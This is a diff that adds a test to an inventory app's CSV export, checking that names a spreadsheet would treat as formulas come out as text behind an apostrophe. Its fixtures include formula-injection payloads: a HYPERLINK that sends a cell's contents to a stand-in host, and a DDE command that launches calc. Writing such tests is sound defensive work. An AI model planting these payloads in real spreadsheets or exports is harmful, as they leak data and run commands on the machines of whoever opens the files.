@@ -381,6 +381,54 @@ describe('the inventory', () => {
     ]);
   });
 
+  it('writes every cell a spreadsheet would take for a formula as text, with the leading apostrophe', async () => {
+    const formulas = [
+      '=HYPERLINK("http://x.example/?"&A1;"Pulsa")',
+      "+cmd|' /C calc'!A0",
+      '@SUM(A1)',
+      '-2+3',
+      '\uff1d1+1',
+    ];
+    const recorder = recorderAt(source.database, DateTime.local(2026, 3, 28, 9), 'formula-');
+    const products = new LocalProductRepository(source.database, recorder);
+    await new StoreRepository(source.database, recorder).save(
+      new Store({ id: 's2', householdId: LOCAL_HOUSEHOLD_ID, name: '=1+1', position: 20 }),
+    );
+    for (const [index, name] of formulas.entries()) {
+      await products.save(
+        new Product({
+          id: `f${index}`,
+          householdId: LOCAL_HOUSEHOLD_ID,
+          name,
+          brand: '@marca',
+          updatedAt: DateTime.local(2026, 3, 28, 9),
+        }),
+      );
+      await source.store.record([
+        BatchAdded.from(context(), {
+          batchId: `fb${index}`,
+          productId: `f${index}`,
+          quantity: new Quantity(1),
+          locationId: 'nevera',
+          expiryKind: 'useBy',
+          expiryDate: undefined,
+          unitPrice: Money.zero,
+          storeId: 's2',
+        }),
+      ]);
+    }
+    const { data, errors } = Papa.parse<string[]>((await source.archive.inventoryCsv()).slice(1), {
+      delimiter: ';',
+      skipEmptyLines: true,
+    });
+    expect(errors).toEqual([]);
+    const written = data.filter((row) => row[1] === "'@marca");
+    expect(written.map((row) => row[0]).sort()).toEqual(formulas.map((name) => `'${name}`).sort());
+    expect(written.map((row) => row[7])).toEqual(formulas.map(() => "'=1+1"));
+    // The figures and names that are no formula stay as they were.
+    expect(data.find((row) => row[0] === 'Leche; entera')?.slice(1, 4)).toEqual(['Pascual', 'Nevera', '2,5']);
+  });
+
   it('lists a batch of a product merged into another under that other', async () => {
     const merge = { productId: 'arroz', householdId: LOCAL_HOUSEHOLD_ID, intoId: 'leche' };
     await source.store.record([ProductMergeSaved.from(context(), merge, DateTime.local(2026, 3, 31))]);
